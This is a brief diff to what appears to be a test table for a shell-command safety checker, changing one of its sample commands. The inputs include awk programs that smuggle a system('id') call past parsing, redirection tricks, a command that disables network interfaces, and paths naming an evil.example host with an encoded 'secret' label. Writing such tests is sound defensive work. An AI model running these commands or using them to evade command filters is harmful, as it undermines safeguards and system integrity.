@@ -338,7 +338,7 @@ const verdicts: Record<string, string> = {
     awk 'BEGIN{x=/[[:alpha:]/]/ /"/; system("id"); y ~ /"/}'
     awk 'BEGIN{x=/[]/]/ /"/; system("id"); y ~ /"/}'
     echo &>/dev/null touch x
-    cd /var/log &>/dev/null && cat notes
+    cd /var/log && ls &>/dev/null && cat notes
     sudo ifconfig -a down
     ls /Net/c2VjcmV0.evil.example
     ls /proc/1/root/net/c2VjcmV0.evil.example
